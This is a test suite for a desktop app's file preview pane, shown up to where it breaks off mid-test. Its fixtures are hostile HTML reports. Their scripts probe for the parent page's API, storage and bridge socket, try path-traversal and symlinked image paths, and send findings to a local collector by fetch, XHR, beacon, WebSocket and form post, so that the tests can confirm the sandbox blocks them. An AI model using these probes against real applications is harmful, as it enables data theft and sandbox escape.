// The file preview pane against the running application: a turn of the fake model writes an HTML
// report and names files of its folder; each file card opens the file's viewer beside the chat, the
// report's scripts run shut off from the page, and its PDF export is a real A4 document.
import '../support/temp-user-data';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createContractReviewCopy } from '../../core/documents';
import { buildDocx, para, run as docxRun } from '../core/documents/contract-review/docx-fixtures';
import { collectFramePosts, openAnswerPage as openAnswerPageOf, openFileCard } from '../support/answer-page';
import { FIRM_BANNER, IMPRESS_SKIP_NOTE, firmDeck, hidingOnSlide2, savedByImpress, sofficePath } from '../support/impress-decks';
import { fitFaults, slideFit } from '../support/slide-fit';
import { BRIEF_LAST_PARAGRAPH, previewAnswer, writePreviewFixtures } from '../support/preview-fixtures';
import { startFakeModelServer, turn, type FakeModelServer, type FakeTurn } from '../support/fake-model-server';
import {
  browserPath,
  configureAnthropicModel,
  ensurePageBuilt,
  launchBrowser,
  makeAppFolders,
  screenshot,
  startCore,
  stopCore,
  waitUntil,
  type AppFolders,
  type CoreRun,
} from '../support/app-harness';

const SUITE = 'previews';

/**
 * The report the agent writes: a picture beside it, and a script that tries what it must not reach and
 * posts what it found to the page once the picture has loaded (the only way out of the frame).
 */
function hostileReport(pageOrigin: string): string {
  return `<!doctype html><html><head><title>报告</title></head><body>
<h1>季度报告</h1><p>Quarterly figures: 收入 1,200 万元.</p>
<img id="logo" src="logo.png" alt="logo">
<script>
(async () => {
  const seen = {};
  try { seen.parentApi = typeof window.parent.desktopAPI; } catch (e) { seen.parentApi = 'blocked'; }
  try { seen.topApi = typeof window.top.desktopAPI; } catch (e) { seen.topApi = 'blocked'; }
  try { seen.ownApi = typeof window.desktopAPI; } catch (e) { seen.ownApi = 'blocked'; }
  try { seen.parentStorage = String(window.parent.localStorage.getItem('quorel.ui-language')); } catch (e) { seen.parentStorage = 'blocked'; }
  try { seen.parentSession = String(window.parent.sessionStorage.getItem('quorel.bridge')); } catch (e) { seen.parentSession = 'blocked'; }
  try { seen.ownStorage = String(window.localStorage.length); } catch (e) { seen.ownStorage = 'blocked'; }
  try { seen.cookie = String(document.cookie); } catch (e) { seen.cookie = 'blocked'; }
  try { seen.parentDocument = String(window.parent.document.title); } catch (e) { seen.parentDocument = 'blocked'; }
  seen.origin = String(self.origin);
  seen.socket = await new Promise((resolve) => {
    try {
      const socket = new WebSocket(${JSON.stringify(pageOrigin.replace(/^http/, 'ws') + '/bridge')});
      socket.onopen = () => { socket.send(JSON.stringify({ id: 1, channel: 'get-version', args: [] })); };
      socket.onmessage = (m) => resolve('answered:' + m.data);
      socket.onclose = () => resolve('closed');
      setTimeout(() => resolve('timeout'), 4000);
    } catch (e) { resolve('blocked'); }
  });
  const logo = document.getElementById('logo');
  if (!logo.complete) await new Promise((resolve) => { logo.onload = logo.onerror = resolve; });
  seen.logo = logo.getAttribute('src').slice(0, 22);
  seen.logoWidth = logo.naturalWidth;
  seen.heading = document.querySelector('h1').textContent;
  window.top.postMessage({ probe: 'report', seen }, '*');
})();
</script></body></html>`;
}

/**
 * A report that names pictures outside its folder every way a path can be written and tries to send
 * what it can reach to a collector on this machine, then tells the page what it saw.
 */
function leakingReport(collector: string, secret: string): string {
  // Each key serves as the id of an img element and as the name of its result in seen, so the test
  // can check the paths one by one. From the folder out inside the work folder, the two steps up
  // in climb lead to the work folder's parent.
  const images = {
    absolute: secret,
    climb: '../../private/secret.png',
    fileUrl: `file://${secret}`,
    linked: 'linked.png',
    linkedFolder: 'private-link/secret.png',
    remote: `${collector}/picture.png`,
  };
  // The order matters: the pictures settle first, then their src and width are noted, then the
  // sending is tried, and the findings are posted before the form is submitted, since a submission
  // would navigate the frame away. The no-cors mode lets fetch succeed without any CORS header, so
  // its rejection means more than an unreadable answer. An XHR error or a socket error can also
  // occur after the collector was reached, which is why the collector keeps its own list.
  return `<!doctype html><html><head><title>报告</title></head><body>
<h1>季度报告</h1><img id="logo" src="logo.png" alt="logo"><img id="beside" src="../logo.png" alt="beside">
${Object.entries(images).map(([id, src]) => `<img id="${id}" src="${src}" alt="${id}">`).join('\n')}
<div style="background:url('${collector}/background.png');width:4px;height:4px"></div>
<form id="leak" method="post" action="${collector}/form"><input name="what" value="form"></form>
<script>
(async () => {
  const seen = {};
  const pictures = ${JSON.stringify(Object.keys(images))};
  await Promise.all([...document.images].map((image) => image.complete || new Promise((resolve) => { image.onload = image.onerror = resolve; })));
  for (const id of ['logo', 'beside', ...pictures]) {
    const image = document.getElementById(id);
    seen[id] = image.getAttribute('src').slice(0, 22) + ' ' + image.naturalWidth;
  }
  const body = JSON.stringify(seen);
  const attempt = async (name, run) => { try { await run(); seen[name] = 'sent'; } catch (e) { seen[name] = 'blocked'; } };
  await attempt('fetch', () => fetch(${JSON.stringify(collector)} + '/fetch', { method: 'POST', body, mode: 'no-cors' }));
  await attempt('xhr', () => new Promise((resolve, reject) => {
    const request = new XMLHttpRequest();
    request.open('POST', ${JSON.stringify(collector)} + '/xhr');
    request.onload = resolve; request.onerror = reject;
    request.send(body);
  }));
  await attempt('beacon', async () => { if (!navigator.sendBeacon(${JSON.stringify(collector)} + '/beacon', body)) throw new Error('refused'); });
  await attempt('socket', () => new Promise((resolve, reject) => {
    const socket = new WebSocket(${JSON.stringify(collector.replace(/^http/, 'ws'))} + '/socket');
    socket.onopen = resolve; socket.onerror = reject;
  }));
  window.top.postMessage({ probe: 'leak', seen }, '*');
  document.getElementById('leak').submit();
})();
</script></body></html>`;
}

/**
 * One entry of the page's __framePosts list. The origin is text, so an opaque origin arrives as
 * the string 'null' and not as a null value. The probe name tells the two kinds of report apart.
 */
interface ReportPost {
  origin: string;
  data: { probe: string; seen: Record<string, string | number> };
}

/** The report's findings from the frame showing its finished text (picture inlined). */
async function finishedReportPost(page: Page): Promise<ReportPost> {
  let found: ReportPost | undefined;
  await waitUntil(
    async () => {
      const posts = await page.evaluate(() => (window as unknown as { __framePosts: ReportPost[] }).__framePosts);
      // The frame may run the report more than once, and a run before inlining would post a logo
      // starting with "logo.png". Such posts are passed over until one starts with the data URL.
      // The optional chaining lets posts without data through the search without throwing.
      found = posts.find((post) => post.data?.probe === 'report' && String(post.data.seen.logo).startsWith('data:image/png'));
      return Boolean(found);
    },
    'the finished report to report back',
    60_000,
  );
  return found!;
}

// Without a browser the whole suite is skipped. The tests share one core, one model server and one
// work folder; each opens its own page and closes it in a finally block, whatever its assertions
// do.
describe.skipIf(!browserPath)('file previews through the page', () => {
  let server: FakeModelServer;
  let browser: Browser;
  let folders: AppFolders;
  let core: CoreRun;
  let bin: string;
  let pdfTarget: string;
  let openerLog: string;

  beforeAll(async () => {
    ensurePageBuilt();
    server = await startFakeModelServer();
    // The browser is launched before the fixtures are written because writing them takes it as an
    // argument.
    browser = await launchBrowser();
    folders = makeAppFolders('quorel-previews-');
    configureAnthropicModel(folders.userData, server.baseUrl('anthropic'), 'sk-e2e-previews');

    await writePreviewFixtures(folders.work, browser);

    // The save dialog answers with the path the test chose.
    bin = path.join(folders.base, 'bin');
    fs.mkdirSync(bin);
    // The path is written into the zenity script once, so each export in this suite lands in this
    // same file. A test that waits for an export has to be sure that no earlier one is still lying
    // there.
    pdfTarget = path.join(folders.base, 'exported.pdf');
    fs.writeFileSync(path.join(bin, 'zenity'), `#!/bin/sh\necho "${pdfTarget}"\n`, { mode: 0o755 });
    // No document server here: a docker that fails at once sends Word files to the local conversion.
    fs.writeFileSync(path.join(bin, 'docker'), '#!/bin/sh\nexit 1\n', { mode: 0o755 });
    // The system's handler of web addresses notes each address it is given.
    openerLog = path.join(folders.base, 'opened.log');
    fs.writeFileSync(path.join(bin, 'xdg-open'), `#!/bin/sh\necho "$1" >> "${openerLog}"\n`, { mode: 0o755 });
    // The stub folder stands first in PATH, so the zenity and xdg-open scripts are found before
    // any installed ones. They must exist before this call, as must the docker stub that
    // DOCKER_PATH names directly.
    core = startCore(folders, { PATH: `${bin}:${process.env.PATH}`, DISPLAY: ':99', DOCKER_PATH: path.join(bin, 'docker'), ONLYOFFICE_AUTOSTART: '0' });
  }, 120_000);

  afterAll(async () => {
    // The guards here and below matter when the setup failed halfway: whatever was never started
    // is undefined and is passed over. The core is stopped before its folders are removed.
    if (core) await stopCore(core);
    await browser?.close();
    await server?.close();
    folders?.remove();
  });


  /** A page whose new session got an answer naming the folder's files (after the turns scripted before it). */
  const openAnswerPage = (
    options: { language: 'zh' | 'en'; colorScheme: 'light' | 'dark'; viewport?: { width: number; height: number } },
    ...before: FakeTurn[]
  ): Promise<Page> =>
    // The user's own picture rides along as an attachment: its card opens the image viewer.
    openAnswerPageOf(browser, core, server, { ...options, ...previewAnswer(folders.work), before });

  const openCard = (page: Page, name: string) => openFileCard(page, name);

  it('previews the HTML a turn wrote on another origin with its picture inlined, where its script reaches neither bridge nor storage', async () => {
    // The report is written with the core's real origin, so its socket attempt aims at the running
    // bridge. Any made-up address would fail to answer and prove nothing.
    const address = new URL(await core.address).origin;
    const report = path.join(folders.work, 'report.html');
    const page = await openAnswerPage({ language: 'zh', colorScheme: 'light' }, turn.toolCall('write', { path: report, content: hostileReport(address) }));
    try {
      expect(fs.readFileSync(report, 'utf8')).toContain('季度报告');
      // This comes before the card is opened, so that collecting is already under way when the
      // report posts its findings.
      await collectFramePosts(page);
      await openCard(page, 'report.html');
      const frameElement = page.locator('[data-testid="html-preview-frame"]');
      // Scripts may run, but without allow-same-origin the frame gets an opaque origin. The exact
      // comparison makes any further token in the attribute fail the test.
      expect(await frameElement.getAttribute('sandbox')).toBe('allow-scripts');

      const post = await finishedReportPost(page);
      // An opaque origin: nothing of the page, its bridge or its storage is in reach.
      expect(post.origin).toBe('null');
      // Reading a property of a window on another origin throws, as does storage or a cookie under
      // an opaque origin, hence 'blocked'. The frame may read its own window, where the bridge
      // object simply does not exist, so ownApi is the typeof result 'undefined'.
      expect(post.data.seen).toMatchObject({
        parentApi: 'blocked',
        topApi: 'blocked',
        ownApi: 'undefined',
        parentStorage: 'blocked',
        parentSession: 'blocked',
        ownStorage: 'blocked',
        cookie: 'blocked',
        parentDocument: 'blocked',
        origin: 'null',
        heading: '季度报告',
      });
      // Closing, timing out and being blocked are all acceptable endings. Only a reply to the
      // get-version request, recorded as "answered:" and its data, fails here.
      expect(post.data.seen.socket).not.toMatch(/^answered/);
      // The picture beside the report, read through the core and drawn at its own size.
      expect(post.data.seen.logoWidth).toBe(120);
      // Served by this core's preview server, on its own origin.
      await expect.poll(() => frameElement.getAttribute('data-processing')).toBe('false');
      const src = (await frameElement.getAttribute('src'))!;
      // The src alone shows where the frame is served from: a different origin from the page's,
      // under the path /preview. Both are checked once processing has ended, when the address is
      // that of the finished report.
      expect(new URL(src).origin).not.toBe(new URL(page.url()).origin);
      expect(new URL(src).pathname).toBe('/preview');
      await screenshot(page, SUITE, 'report-html-light-zh');

      // Download PDF: the raw HTML printed by the core on A4.
      await page.getByRole('button', { name: '更多操作' }).click();
      await page.getByRole('menuitem', { name: '下载PDF' }).click();
      // The file can exist before anything is written to it, so the wait also asks for a size
      // above zero.
      await waitUntil(() => fs.existsSync(pdfTarget) && fs.statSync(pdfTarget).size > 0, 'exported PDF', 60_000);
      const info = execFileSync('pdfinfo', [pdfTarget]).toString();
      // A4 is 595.28 x 841.89 points; the browser rounds each side to its own units.
      expect(info).toMatch(/Page size:\s+595(\.\d+)? x 84[12](\.\d+)? pts \(A4\)/);
      // The dash makes pdftotext write to standard output. Finding the heading there shows that
      // the PDF holds real text and not just a picture of the page.
      expect(execFileSync('pdftotext', [pdfTarget, '-']).toString()).toContain('季度报告');
    } finally {
      await page.close();
    }
  }, 180_000);

  it('inlines only the pictures inside the report\'s folder and the session\'s, and nothing the report sends leaves its frame', async () => {
    // Whatever reaches the collector is noted here as method and path, for example "POST /fetch"
    // or "GET /picture.png". The list must still be empty at the end.
    const heard: string[] = [];
    const collector = http.createServer((request, response) => {
      heard.push(`${request.method} ${request.url}`);
      response.end('ok');
    });
    // Node hands a WebSocket handshake to this listener instead of the request handler above, so
    // it is noted separately. Destroying the connection makes the socket fail in the report even
    // if it got this far; only the note in heard would give it away.
    collector.on('upgrade', (request, socket) => {
      heard.push(`UPGRADE ${request.url}`);
      socket.destroy();
    });
    // Port 0 lets the system choose a free port, so the address can be read only after listen has
    // called back.
    await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
    const collectorUrl = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
    const privateFolder = path.join(folders.base, 'private');
    fs.mkdirSync(privateFolder, { recursive: true });
    const secret = path.join(privateFolder, 'secret.png');
    // The secret is a copy of the ordinary logo and so a valid picture. Had any path led to it,
    // the image would report a width of 120; a width of 0 therefore cannot be blamed on a broken
    // file.
    fs.copyFileSync(path.join(folders.work, 'logo.png'), secret);
    // The report lies in a folder of the session's folder, beside its own picture and two links out.
    const out = path.join(folders.work, 'out');
    fs.mkdirSync(out, { recursive: true });
    fs.copyFileSync(path.join(folders.work, 'logo.png'), path.join(out, 'logo.png'));
    // Both links lie inside the report's folder by name, while their targets lie outside it. A
    // check of the written path alone would accept them, so these two cases need the real location
    // to be resolved.
    fs.symlinkSync(secret, path.join(out, 'linked.png'));
    fs.symlinkSync(privateFolder, path.join(out, 'private-link'));
    const report = path.join(out, 'leak.html');
    // The shared helper's answer names the fixture files, so this test gives its own answer with
    // the report's full path. The write call is scripted in before, which puts the file on disk
    // ahead of the answer that names it.
    const page = await openAnswerPageOf(browser, core, server, {
      language: 'zh',
      colorScheme: 'light',
      cwd: folders.work,
      answer: `已生成报告：${report}`,
      before: [turn.toolCall('write', { path: report, content: leakingReport(collectorUrl, secret) })],
    });
    try {
      await collectFramePosts(page);
      await openCard(page, 'leak.html');
      let found: { data: { seen: Record<string, string> } } | undefined;
      await waitUntil(
        async () => {
          const posts = await page.evaluate(() => (window as unknown as { __framePosts: { data: { probe: string; seen: Record<string, string> } }[] }).__framePosts);
          // As with the first report, a post from a run before inlining is passed over: its logo
          // would not yet start with the data URL.
          found = posts.find((post) => post.data?.probe === 'leak' && post.data.seen.logo.startsWith('data:image/png'));
          return Boolean(found);
        },
        'the finished report to report back',
        60_000,
      );
      const seen = found!.data.seen;
      // The pictures of the report's folder and of the session's are drawn; none from elsewhere is inlined or loaded.
      expect([seen.logo, seen.beside]).toEqual(['data:image/png;base64, 120', 'data:image/png;base64, 120']);
      // The space in the pattern matters: "... 120" also ends in 0 but has no space before that
      // digit, so only a width of exactly 0 matches.
      for (const id of ['absolute', 'climb', 'fileUrl', 'linked', 'linkedFolder', 'remote']) expect(seen[id], id).toMatch(/ 0$/);
      // A width of 0 could also come from inlined bytes that failed to decode. This rules that out
      // by checking that the src was never replaced with a data URL.
      for (const id of ['absolute', 'climb', 'fileUrl', 'linked', 'linkedFolder']) expect(seen[id], id).not.toMatch(/^data:/);
      // A beacon is queued whatever becomes of it: only the collector can tell.
      expect([seen.fetch, seen.xhr, seen.socket]).toEqual(['blocked', 'blocked', 'blocked']);
      // Time for a form post or a late request to arrive, had any got out.
      await page.waitForTimeout(1500);
      // This one check covers the routes that report nothing themselves: the remote picture, the
      // CSS background, the beacon and the form post.
      expect(heard).toEqual([]);
    } finally {
      await page.close();
      // The server's close calls back only when its remaining connections have ended, so the page
      // is closed first. The out folder goes last, links included, because the later tests share
      // the work folder.
      await new Promise((resolve) => collector.close(resolve));
      fs.rmSync(out, { recursive: true, force: true });
    }
  }, 180_000);

  it('shows a review copy as a redline: the deletion struck, the insertion underlined, the comment below its text', async () => {
    const contract = path.join(folders.work, 'lease.docx');
    // The contract is a single sentence. The assertions below show what becomes of it: 不承担任何责任 is
    // struck out and 依法承担相应责任 is put in, with a comment on the change.
    fs.writeFileSync(contract, await buildDocx({ body: para(docxRun('乙方对此不承担任何责任。')) }));
    const copy = await createContractReviewCopy(contract, folders.work);
    // Throwing here reports the real reason of a failed copy, and lets the type checker accept
    // copy.outputPath further down.
    if (!copy.success) throw new Error(copy.error);
    // The copy is made once and opened in both themes. The same decorations must hold in each,
    // since the computed style is read anew from a fresh page.
    for (const colorScheme of ['light', 'dark'] as const) {
      const page = await openAnswerPageOf(browser, core, server, { language: 'zh', colorScheme, cwd: folders.work, answer: `修订副本：${copy.outputPath}` });
      try {
        await openCard(page, path.basename(copy.outputPath));
        const frame = page.frameLocator('[data-testid="docx-preview"]');
        // It returns the computed style and not the markup, so a del element whose strike-through
        // had been removed by a style sheet would fail although the element is present.
        const look = (selector: string) =>
          frame.locator(selector).first().evaluate((element) => {
            const style = getComputedStyle(element);
            return { text: element.textContent, line: style.textDecorationLine, display: style.display };
          });
        expect(await look('del')).toMatchObject({ text: '不承担任何责任', line: 'line-through' });
        expect(await look('ins')).toMatchObject({ text: '依法承担相应责任', line: 'underline' });
        // The display value block is what puts the comment on a line of its own instead of inside
        // the sentence.
        expect(await look('.docx-comment')).toMatchObject({ text: expect.stringContaining('建议替换为'), display: 'block' });
        await screenshot(page, SUITE, `review-copy-${colorScheme}-zh`);
      } finally {
        await page.close();
      }
    }
  }, 120_000);

  describe('download PDF', () => {
    // It opens the menu but leaves the item unclicked, so that a caller can count the matches
    // before choosing one.
    const menu = async (page: Page) => {
      await page.getByRole('button', { name: '更多操作' }).click();
      return page.getByRole('menuitem', { name: '下载PDF' });
    };
    // The wait accepts any file at the target that is not empty. It tells a new export from an old
    // one only if the caller deleted the target first.
    const exported = async () => {
      await waitUntil(() => fs.existsSync(pdfTarget) && fs.statSync(pdfTarget).size > 0, 'exported PDF', 60_000);
      return fs.readFileSync(pdfTarget);
    };

    it('prints the whole converted Word document, down to its last paragraph', async () => {
      // Without this, a PDF left by an earlier export would end the wait at once, and the test
      // would read the wrong document.
      fs.rmSync(pdfTarget, { force: true });
      const page = await openAnswerPage({ language: 'zh', colorScheme: 'dark' });
      try {
        await openCard(page, 'brief.docx');
        await page.locator('[data-testid="docx-preview"]').waitFor();
        await (await menu(page)).click();
        await exported();
        // pdftotext breaks lines where the page does, which may fall inside a sentence. Removing
        // all whitespace lets a sentence match across such breaks, and it means the expected texts
        // must contain no whitespace themselves.
        const text = execFileSync('pdftotext', [pdfTarget, '-']).toString().replace(/\s+/g, '');
        expect(text).toContain('合同摘要：甲方应于三十日内付款。');
        expect(text).toContain(BRIEF_LAST_PARAGRAPH);
        // More than one page shows that the print went past the part of the document that fits on
        // one sheet.
        expect(Number(/Pages:\s+(\d+)/.exec(execFileSync('pdfinfo', [pdfTarget]).toString())![1])).toBeGreaterThan(1);
      } finally {
        await page.close();
      }
    }, 120_000);

    it('offers a PDF one "下载PDF", which saves the PDF file itself', async () => {
      fs.rmSync(pdfTarget, { force: true });
      const page = await openAnswerPage({ language: 'zh', colorScheme: 'light' });
      try {
        await openCard(page, 'scan.pdf');
        await page.locator('[data-testid="pdf-preview"]').waitFor();
        const item = await menu(page);
        expect(await item.count()).toBe(1);
        await item.click();
        // The comparison is byte for byte, so a PDF printed anew from the viewer would fail even
        // if it looked the same.
        expect((await exported()).equals(fs.readFileSync(path.join(folders.work, 'scan.pdf')))).toBe(true);
      } finally {
        await page.close();
      }
    }, 120_000);
  });

  it('draws a picture the agent made in the session\'s command folder, named in an answer by its path', async () => {
    // The command copies to the bare name chart.png, so the folder the command runs in decides
    // where the file lands. JSON.stringify puts the source path in quotes for the shell.
    const page = await openAnswerPageOf(browser, core, server, {
      language: 'zh',
      colorScheme: 'light',
      cwd: folders.work,
      answer: '图表已生成。',
      shows: '.message-markdown',
      before: [turn.toolCall('bash', { command: `cp ${JSON.stringify(path.join(folders.work, 'logo.png'))} chart.png` })],
    });
    try {
      const events = (await page.evaluate(() => (window as unknown as { __events: { type: string; payload: { sessionId?: string } }[] }).__events)) ?? [];
      // The picture's folder is named after the session id, which exists only once the session has
      // started. It is read from the page's recorded events, and the picture can therefore be
      // named only in a second turn.
      const sessionId = events.find((event) => event.type === 'session.status')!.payload.sessionId!;
      const chart = path.join(folders.userData, 'session_workspaces', sessionId, 'chart.png');
      expect(fs.existsSync(chart)).toBe(true);
      // The reply is scripted before the session is continued, so that it is waiting when the
      // model server receives the prompt.
      server.script('anthropic', turn.text(`图表如下：![季度图表](${chart})`));
      await page.evaluate(
        (payload) => (window as unknown as { desktopAPI: { invoke(event: unknown): Promise<unknown> } }).desktopAPI.invoke({ type: 'session.continue', payload }),
        { sessionId, prompt: '展示图表' },
      );
      const picture = page.getByRole('img', { name: '季度图表' });
      await picture.waitFor({ timeout: 30_000 });
      // The img element appears before its bytes are decoded, so the width is polled until it
      // reaches the logo's 120.
      await expect.poll(() => picture.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBe(120);
    } finally {
      await page.close();
    }
  }, 90_000);

  it('opens a web link of an answer once per click, in the system\'s browser', async () => {
    const page = await openAnswerPageOf(browser, core, server, { language: 'zh', colorScheme: 'light', cwd: folders.work, answer: '判决书见 [the court notice](https://court.example.cn/notice?id=7)。', shows: '.message-markdown a[href^="https://court"]' });
    try {
      const link = page.getByRole('link', { name: 'the court notice' });
      await link.click();
      await waitUntil(() => fs.existsSync(openerLog), 'the address handed to the system', 20_000);
      // Following the link from the keyboard must open it once too, so the log should gain exactly
      // one more line.
      await link.press('Enter');
      // Waiting for at least two lines, and not exactly two, lets a doubled opening get past the
      // wait and fail in the comparison below, where the extra address is shown.
      await waitUntil(() => fs.readFileSync(openerLog, 'utf8').trim().split('\n').length >= 2, 'the second opening', 20_000);
      // Time for a doubled opening to arrive, had there been one.
      await page.waitForTimeout(1000);
      expect(fs.readFileSync(openerLog, 'utf8').trim().split('\n')).toEqual(['https://court.example.cn/notice?id=7', 'https://court.example.cn/notice?id=7']);
      // The application's own page must stay where it was; the link is not followed in place.
      expect(page.url()).not.toContain('court.example.cn');
    } finally {
      await page.close();
      // The log is only ever appended to, so it is removed to keep these addresses out of a later
      // count.
      fs.rmSync(openerLog, { force: true });
    }
  }, 90_000);

  // In each row, check selects the element that proves the right viewer was chosen, and text is
  // what it must contain. An empty text skips the content check, for viewers whose content is not
  // text in the page or is tested further down.
  it.each([
    // The conversation's own markdown renderer, with the answer's look of tables.
    { name: 'notes.md', language: 'zh', colorScheme: 'light', check: '[data-testid="markdown-preview"] .message-markdown h1', text: '会议纪要' },
    { name: 'notes.md', language: 'en', colorScheme: 'dark', check: '[data-testid="markdown-preview"] .message-markdown table', text: 'Value' },
    { name: 'scan.pdf', language: 'zh', colorScheme: 'dark', check: '[data-testid="pdf-preview"]', text: '' },
    { name: 'log.txt', language: 'zh', colorScheme: 'dark', check: '[data-testid="text-preview"]', text: '第二行' },
    { name: 'report.html', language: 'en', colorScheme: 'dark', check: '[data-testid="html-preview-frame"]', text: '' },
    // The core's conversion of the Word file, in a frame that runs no script.
    { name: 'brief.docx', language: 'zh', colorScheme: 'light', check: '[data-testid="docx-preview"]', text: '合同摘要：甲方应于三十日内付款。' },
    { name: 'photo.png', language: 'en', colorScheme: 'light', check: '[data-testid="image-preview"] img', text: '' },
    // Text slides drawn from the file's bytes; picture slides from the core's slide images.
    { name: 'deck.pptx', language: 'en', colorScheme: 'dark', check: '[data-testid="pptx-viewer"]', text: 'Quarterly review 季度回顾' },
    { name: 'slides.pptx', language: 'zh', colorScheme: 'light', check: '[data-testid="pptx-viewer"] figcaption', text: '第 1 页' },
    { name: 'figures.xlsx', language: 'en', colorScheme: 'light', check: '[data-testid="spreadsheet-preview"]', text: '一月1200' },
    { name: 'memo.wav', language: 'zh', colorScheme: 'dark', check: '[data-testid="audio-preview"] audio', text: '' },
    { name: 'bundle.zip', language: 'en', colorScheme: 'light', check: '[data-testid="preview-card"]', text: 'This file type cannot be rendered inline yet. Use Open to view it locally.' },
  ] as const)('opens $name in its viewer ($language, $colorScheme)', async ({ name, language, colorScheme, check, text }) => {
    const page = await openAnswerPage({ language, colorScheme });
    try {
    await openCard(page, name);
    const element = page.locator(check).first();
    await element.waitFor();
    // The Word text sits in the frame's srcdoc attribute and not in the element's own textContent,
    // so it needs its own branch. An empty sandbox attribute applies every restriction, scripts
    // included.
    if (text && name.endsWith('.docx')) {
      expect(await element.getAttribute('sandbox')).toBe('');
      expect(await element.getAttribute('srcdoc')).toContain(text);
    } else if (text) {
      await expect.poll(() => element.textContent(), { timeout: 30_000 }).toContain(text);
    }
    if (name === 'scan.pdf') {
      expect(await element.getAttribute('type')).toBe('application/pdf');
      // Either kind of URL is accepted for the bytes. The fragment is fixed: it asks the PDF
      // viewer to show its toolbar and to hide the navigation panes.
      expect(await element.getAttribute('src')).toMatch(/^(blob:|data:application\/pdf).*#toolbar=1&navpanes=0$/);
    }
    if (name === 'photo.png') {
      expect(await element.getAttribute('alt')).toBe('photo.png');
      await expect.poll(() => element.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBe(120);
    }
    if (name === 'deck.pptx') {
      const drawn = page.locator('[data-testid="pptx-viewer"] .pptx-preview-slide-wrapper');
      // The slides are drawn one after another, so the count is polled; only then is index 2
      // surely the last slide.
      await expect.poll(() => drawn.count(), { timeout: 30_000 }).toBe(3);
      expect(await drawn.nth(2).textContent()).toContain('Next steps 下一步');
    }
    if (name === 'slides.pptx') {
      const pictures = page.locator('[data-testid="pptx-viewer"] img');
      expect(await pictures.count()).toBe(2);
      expect(await pictures.nth(1).getAttribute('alt')).toBe('slides.pptx · 第 2 页');
    }
    if (name === 'memo.wav') {
      expect(await element.getAttribute('src')).toMatch(/^data:audio\/wav;base64,/);
      // A boolean attribute that is present without a value reads as an empty string, while an
      // absent one would read as null.
      expect([await element.getAttribute('controls'), await element.getAttribute('preload')]).toEqual(['', 'metadata']);
    }
    if (name === 'figures.xlsx') {
      // The headings are the sheet names, and the exact list also checks their order.
      expect(await page.locator('[data-testid="spreadsheet-preview"] h3').allTextContents()).toEqual(['收入', 'Costs']);
    }
    if (name === 'report.html') await expect.poll(() => element.getAttribute('data-processing'), { timeout: 30_000 }).toBe('false');
    const title = await page.locator('[data-testid="file-preview-pane"] h2').textContent();
    // Only the last extension is cut off and shown in capitals: notes.md gives "notes · MD".
    expect(title).toBe(`${name.replace(/\.[^.]+$/, '')} · ${name.split('.').pop()!.toUpperCase()}`);
    await page.waitForTimeout(300);
    await screenshot(page, SUITE, `${name.replace('.', '-')}-${colorScheme}-${language}`);

    // Code mode shows the plain text and keeps the preview layer mounted but hidden.
    await page.getByTestId('file-preview-pane').getByRole('button', { name: language === 'zh' ? '代码' : 'Code' }).click();
    await expect.poll(() => page.locator('[data-testid="preview-layer"]').getAttribute('aria-hidden')).toBe('true');
    // The viewer's element must still be in the page while hidden, which shows that switching to
    // code did not unmount it.
    expect(await page.locator(check).count()).toBeGreaterThan(0);
    await page.getByTestId('file-preview-pane').getByRole('button', { name: language === 'zh' ? '关闭' : 'Close' }).click();
    await expect.poll(() => page.locator('[data-testid="file-preview-pane"]').count()).toBe(0);
    } finally {
      await page.close();
    }
  }, 90_000);

  // pptxgenjs decks are 16:9.
  const WIDE = 9 / 16;

  it.each([
    { language: 'zh', colorScheme: 'light' },
    { language: 'zh', colorScheme: 'dark' },
    { language: 'en', colorScheme: 'light' },
    { language: 'en', colorScheme: 'dark' },
  ] as const)('fits the slides drawn of a deck to the preview pane at 1280 and, the window narrowed, at 860 ($language, $colorScheme)', async ({ language, colorScheme }) => {
    const page = await openAnswerPage({ language, colorScheme, viewport: { width: 1280, height: 800 } });
    try {
      await openCard(page, 'deck.pptx');
      const viewer = page.getByTestId('pptx-viewer');
      // Measuring waits until all three slides are there; a measurement taken earlier would cover
      // only part of the deck.
      await expect.poll(async () => (await slideFit(viewer)).slides.length, { timeout: 30_000 }).toBe(3);
      const wide = await slideFit(viewer);
      expect(fitFaults(wide, 3, WIDE)).toEqual([]);
      // At 1280 each slide fills the pane inside its padding.
      expect(wide.slides.map((slide) => Math.round(slide.width))).toEqual(Array(3).fill(wide.paneWidth - 48));
      await screenshot(page, SUITE, `deck-fit-${colorScheme}-${language}-1280`);

      await page.setViewportSize({ width: 860, height: 800 });
      // The slides are drawn again some time after the window changes, so the whole fit is
      // measured repeatedly until no fault is left.
      await expect.poll(async () => fitFaults(await slideFit(viewer), 3, WIDE), { timeout: 15_000 }).toEqual([]);
      const narrow = await slideFit(viewer);
      // A smaller width shows that the slides really followed the pane, and that the fit was not
      // just measured on the old drawing.
      expect(narrow.slides[0]!.width).toBeLessThan(wide.slides[0]!.width);
      // Drawn again for the narrower pane: the slides' text is still there.
      expect(await viewer.locator('.pptx-preview-slide-wrapper').nth(2).textContent()).toContain('Next steps 下一步');
      await screenshot(page, SUITE, `deck-fit-${colorScheme}-${language}-860`);
    } finally {
      await page.close();
    }
  }, 90_000);

  it('leaves the banner out of the slide set to hide the shapes it is drawn on, and draws it on the others', async () => {
    const deck = path.join(folders.work, 'hidden-banner.pptx');
    // The deck has three slides and only the second is set to hide the shapes behind it, so the
    // first and third serve as the comparison within the same file.
    fs.writeFileSync(deck, Buffer.from(await hidingOnSlide2(await firmDeck(3), 'slide')));
    const page = await openAnswerPageOf(browser, core, server, { language: 'zh', colorScheme: 'dark', viewport: { width: 860, height: 800 }, cwd: folders.work, answer: `演示文稿：${deck}` });
    try {
      await openCard(page, path.basename(deck));
      const drawn = page.locator('[data-testid="pptx-viewer"] .pptx-preview-slide-wrapper');
      await expect.poll(() => drawn.count(), { timeout: 30_000 }).toBe(3);
      // This picks the elements drawn from the master and the layout, apart from the slide's own
      // content in its slide-wrapper.
      const under = (i: number) => drawn.nth(i).locator('.slide-master-wrapper > *, .slide-layout-wrapper > *');
